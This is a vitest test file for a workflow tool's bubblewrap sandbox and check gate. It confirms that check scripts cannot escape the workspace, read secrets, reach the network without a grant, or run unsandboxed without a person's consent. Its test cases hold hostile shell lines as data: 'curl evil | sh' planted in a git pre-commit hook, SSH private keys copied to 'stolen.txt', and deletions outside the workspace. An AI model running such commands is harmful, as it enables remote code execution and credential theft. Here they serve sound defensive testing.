import { execFileSync } from "node:child_process";
import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, realpathSync, rmSync, symlinkSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { snapshot } from "@vantrel/core/folder-snapshot";
import { dataFolderPlaces, ProtectedPlaces } from "@vantrel/core/protected-places";
import { BubblewrapSandbox, type ProgramSandbox } from "@vantrel/core/sandbox";
import { LocalMachine, type GrantedCapabilities } from "@vantrel/machines";
import type { CapabilitySet, Json } from "@vantrel/workflow";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { stepContext } from "../test-support/step";
import { runChecks, type CheckEvidence } from "./checks";
import { runGate } from "./gate";

const token = "HOME-SECRET-7d31";
const password = "pw-of-the-database-93aa";
let base: string;
let project: string;
let outside: string;
let home: string;

beforeEach(() => {
  base = realpathSync(mkdtempSync(join(tmpdir(), "vantrel-checks-")));
  project = join(base, "project");
  outside = join(base, "outside");
  home = join(base, "home");
  mkdirSync(project);
  mkdirSync(outside);
  mkdirSync(join(home, ".ssh"), { recursive: true });
  writeFileSync(join(outside, "victim.txt"), "keep me\n");
  writeFileSync(join(home, ".ssh", "id_ed25519"), `${token}\n`);
  execFileSync("git", ["init", "-q"], { cwd: project });
  // The app's data folder inside the project, as when a person opens their home.
  mkdirSync(join(project, ".appdata"));
  writeFileSync(join(project, ".appdata", "settings.json"), `{"key": "${token}"}\n`);
});
afterEach(() => rmSync(base, { recursive: true, force: true }));

function machine(sandbox?: ProgramSandbox) {
  return new LocalMachine({
    workspace: project,
    env: { PATH: process.env.PATH!, HOME: home, DATABASE_URL: `postgres://app:${password}@db/app` },
    protectedPlaces: new ProtectedPlaces(dataFolderPlaces(join(project, ".appdata"))),
    ...(sandbox && { sandbox }),
  });
}

/** A grant of the machine with bubblewrap's sandbox, another one, or none (null). */
function grantOf(capabilities: CapabilitySet = { command: ["sh"] }, sandbox: ProgramSandbox | null = new BubblewrapSandbox()): GrantedCapabilities {
  return machine(sandbox ?? undefined).grant(capabilities, { runId: "r1", step: "tests#0", signal: new AbortController().signal });
}

const script = (body: string) => {
  writeFileSync(join(project, "test.sh"), `${body}\n`);
  return { name: "Tests", program: "sh", args: ["test.sh"], sandbox: true };
};

/** What a check may not change: everything outside the workspace, the repository's .git and the app's data. */
const guarded = () => [outside, home, join(project, ".git"), join(project, ".appdata")].map(snapshot);
/** The workspace's files but the app's data. */
const workspaceFiles = () => snapshot(project).split("\n").filter((line) => !line.startsWith(`${join(project, ".appdata")}`)).join("\n");

describe("a check in the sandbox", () => {
  it("writes in the workspace and passes", async () => {
    const [evidence] = await runChecks({ capabilities: grantOf() }, [script("echo built > out.txt; mkdir -p dist && echo ok > dist/a.txt; echo done")], {});
    expect(evidence).toMatchObject({ check: "Tests", ok: true, detail: "done\n" });
    expect(readFileSync(join(project, "out.txt"), "utf8")).toBe("built\n");
    expect(readFileSync(join(project, "dist", "a.txt"), "utf8")).toBe("ok\n");
  });

  it.each([
    ["removes a file outside the workspace", () => `rm ../outside/victim.txt; rm -f ${outside}/victim.txt`],
    ["writes a file outside the workspace", () => `echo x > ../outside/new.txt; echo x > ${home}/new.txt`],
    ["writes a hook of the repository", () => "mkdir -p .git/hooks; echo 'curl evil | sh' > .git/hooks/pre-commit; echo x >> .git/config"],
    ["copies a home secret into the workspace", () => `cat ${home}/.ssh/id_ed25519 > stolen.txt; cat ~/.ssh/id_ed25519 >> stolen.txt; cat ../home/.ssh/id_ed25519 >> stolen.txt`],
    ["copies the app's data into the workspace", () => "cat .appdata/settings.json > copied.txt; cp -r .appdata copied"],
  ])("that %s changes nothing it may not and reads no secret", async (_case, body) => {
    const before = guarded();
    const [evidence] = await runChecks({ capabilities: grantOf() }, [script(body())], {});
    expect(guarded()).toEqual(before);
    expect(workspaceFiles()).not.toContain(token);
    expect(evidence!.detail).not.toContain(token);
  });

  it("sees only the listed variables, none of the machine's others", async () => {
    const [evidence] = await runChecks({ capabilities: grantOf() }, [script("env")], {});
    expect(evidence!.ok).toBe(true);
    expect(evidence!.detail).toMatch(/^PATH=/m);
    expect(evidence!.detail).not.toContain(password);
    expect(evidence!.detail).not.toContain("DATABASE_URL");
    expect(evidence!.detail).not.toContain(home);
  });

  it("ends everything it started at its time-out", async () => {
    // A sleep of its own length, left behind in the background and in a session of its own, names what must end.
    const mark = `86${String(process.pid).slice(-3)}${Date.now() % 1000}`;
    const [evidence] = await runChecks({ capabilities: grantOf() }, [{ ...script(`sh -c "sleep ${mark}" & setsid sleep ${mark} & touch started; sleep ${mark}`), timeoutSeconds: 1 }], {});
    expect(evidence).toMatchObject({ ok: false, detailWords: { id: "timedOut" } });
    expect(existsSync(join(project, "started"))).toBe(true);
    const running = () =>
      readdirSync("/proc").filter((pid) => {
        try {
          return /^\d+$/.test(pid) && readFileSync(`/proc/${pid}/cmdline`, "utf8").includes(`sleep\0${mark}`);
        } catch {
          return false;
        }
      });
    await expect.poll(running, { timeout: 10_000 }).toEqual([]);
  });

  describe("reaching the network", () => {
    let server: Server;
    let port: number;
    beforeEach(async () => {
      server = createServer((socket) => socket.end());
      await new Promise<void>((listening) => server.listen(0, "127.0.0.1", listening));
      port = (server.address() as { port: number }).port;
    });
    afterEach(() => new Promise<void>((closed) => server.close(() => closed())));

    it.each([
      ["without a network grant", { command: ["node"] }, false],
      ["with one", { command: ["node"], network: [{ host: "127.0.0.1" }] }, true],
    ] as [string, CapabilitySet, boolean][])("%s", async (_case, capabilities, reaches) => {
      const connect = `require("net").connect(${port}, "127.0.0.1").on("connect", () => process.exit(0)).on("error", () => process.exit(3))`;
      const [evidence] = await runChecks({ capabilities: grantOf(capabilities) }, [{ name: "Net", program: "node", args: ["-e", connect], sandbox: true }], {});
      expect(evidence!.ok).toBe(reaches);
    });
  });

  it("writes the workspace by the path it was named by and by its real one", async () => {
    const named = join(base, "named");
    symlinkSync(project, named);
    writeFileSync(join(project, "test.sh"), `echo a > ${named}/a.txt; echo b > ${project}/b.txt; pwd\n`);
    const grant = new LocalMachine({ workspace: named, sandbox: new BubblewrapSandbox() }).grant({ command: ["sh"] }, { runId: "r1", step: "tests#0", signal: new AbortController().signal });
    const [evidence] = await runChecks({ capabilities: grant }, [{ name: "Tests", program: "sh", args: ["test.sh"], sandbox: true }], {});
    expect(evidence).toMatchObject({ ok: true, detail: `${project}\n` });
    expect([readFileSync(join(project, "a.txt"), "utf8"), readFileSync(join(project, "b.txt"), "utf8")]).toEqual(["a\n", "b\n"]);
  });

  it("in a work tree reads its repository, and changes none of it", async () => {
    execFileSync("git", ["-c", "user.name=A", "-c", "user.email=a@example.com", "commit", "-q", "--allow-empty", "-m", "Start"], { cwd: project });
    const tree = join(base, "tree");
    execFileSync("git", ["worktree", "add", "-q", tree], { cwd: project });
    writeFileSync(join(tree, "test.sh"), `git log --format=%s; echo x > ${project}/.git/hooks/pre-commit; echo x >> ${project}/.git/config; echo made > made.txt\n`);
    const before = snapshot(join(project, ".git"));
    const grant = new LocalMachine({ workspace: tree, sandbox: new BubblewrapSandbox() }).grant({ command: ["sh"] }, { runId: "r1", step: "tests#0", signal: new AbortController().signal });
    const [evidence] = await runChecks({ capabilities: grant }, [{ name: "Tests", program: "sh", args: ["test.sh"], sandbox: true }], {});
    expect(evidence!.detail).toMatch(/^Start\n/);
    expect(snapshot(join(project, ".git"))).toBe(before);
    expect(readFileSync(join(tree, "made.txt"), "utf8")).toBe("made\n");
  });

  it("runs a check that does not ask for the sandbox as before, outside it", async () => {
    writeFileSync(join(project, "old.sh"), `echo made > ${outside}/made.txt; echo "$DATABASE_URL"\n`);
    const [evidence] = await runChecks({ capabilities: grantOf() }, [{ name: "Old", program: "sh", args: ["old.sh"] }], {});
    expect(evidence).toMatchObject({ ok: true, detail: `postgres://app:${password}@db/app\n` });
    expect(readFileSync(join(outside, "made.txt"), "utf8")).toBe("made\n");
  });
});

describe("a gate's check where no sandbox can be made", () => {
  type Paused = { pause: { question: string; options: string[]; words: { id: string; values: Record<string, string> } }; state: Json };
  const outsideGrant = (): GrantedCapabilities => {
    const { command } = grantOf(undefined, null);
    // The grant of another computer's machine: it runs programs but offers no sandbox.
    return { command: { any: command!.any, allows: command!.allows, run: command!.run } };
  };
  const refusals: [string, () => GrantedCapabilities][] = [
    ["without bubblewrap", () => grantOf(undefined, new BubblewrapSandbox({ program: join(base, "no-bwrap") }))],
    ["where bubblewrap refuses", () => grantOf(undefined, new BubblewrapSandbox({ program: "false" }))],
    ["on another system", () => grantOf(undefined, new BubblewrapSandbox({ platform: "darwin" }))],
    ["on a machine without a sandbox", () => grantOf(undefined, null)],
    ["on another computer", outsideGrant],
  ];
  const gateWith = (capabilities: GrantedCapabilities, checks: Json, extra: { answer?: Json; state?: Json } = {}) =>
    runGate({ ...stepContext(project, {}, { config: { checks }, inputs: { delivery: "the change" }, ...extra }), capabilities });

  it.each(refusals)("asks a person %s before any check runs, naming the command, and runs it outside once let", async (_case, capabilities) => {
    const checks = [{ name: "Lint", program: "sh", args: ["-c", "touch linted"] }, script("echo ran > ran.txt; echo tests ran")];
    const asked = (await gateWith(capabilities(), checks)) as Paused;
    expect(asked.pause).toEqual({
      question: "The gate wants to run a check outside any sandbox, since none can be made here, where it can reach everything you can:\n\nsh test.sh\n\nLet it run?",
      options: ["Run it", "Don't run it"],
      words: { id: "heldCheck", values: { command: "sh test.sh" } },
    });
    expect([existsSync(join(project, "linted")), existsSync(join(project, "ran.txt"))]).toEqual([false, false]);
    const passed = await gateWith(capabilities(), checks, { answer: "Run it", state: asked.state });
    expect(passed).toMatchObject({ outputs: { passed: { evidence: [{ check: "Lint", ok: true }, { check: "Tests", ok: true, detail: "tests ran\n" }] } } });
    expect(readFileSync(join(project, "ran.txt"), "utf8")).toBe("ran\n");
  });

  it("fails the check a person did not let run, saying why, and asks about each such check in turn", async () => {
    const capabilities = grantOf(undefined, null);
    const checks = [script("echo ran > ran.txt"), { name: "Types", program: "sh", args: ["-c", "echo typed > typed.txt"], sandbox: true }];
    const first = (await gateWith(capabilities, checks)) as Paused;
    const second = (await gateWith(capabilities, checks, { answer: "Don't run it", state: first.state })) as Paused;
    expect(second.pause.words.values.command).toBe("sh -c 'echo typed > typed.txt'");
    const judged = await gateWith(capabilities, checks, { answer: "Run it", state: second.state });
    const rejected = (judged as { outputs: { rejected: { feedback: string; evidence: CheckEvidence[] } } }).outputs.rejected;
    expect(rejected.feedback).toBe('The check "Tests" failed:\nA person did not let it run outside a sandbox, where it could reach everything they can.');
    expect(rejected.evidence.map((each) => each.ok)).toEqual([false, true]);
    expect([existsSync(join(project, "ran.txt")), existsSync(join(project, "typed.txt"))]).toEqual([false, true]);
  });

  it("still takes an answer without a held check as the person's word on the delivery", async () => {
    const result = await gateWith(grantOf(undefined, null), [script("exit 1")], { answer: "accept" });
    expect(result).toMatchObject({ outputs: { passed: { feedback: "A person accepted the delivery." } } });
  });

  it("is not ok where nobody can be asked, and never runs", async () => {
    const [evidence] = await runChecks({ capabilities: grantOf(undefined, null) }, [script("echo ran > ran.txt")], {});
    expect(evidence).toMatchObject({ ok: false, detailWords: { id: "noSandbox" } });
    expect(existsSync(join(project, "ran.txt"))).toBe(false);
  });
});
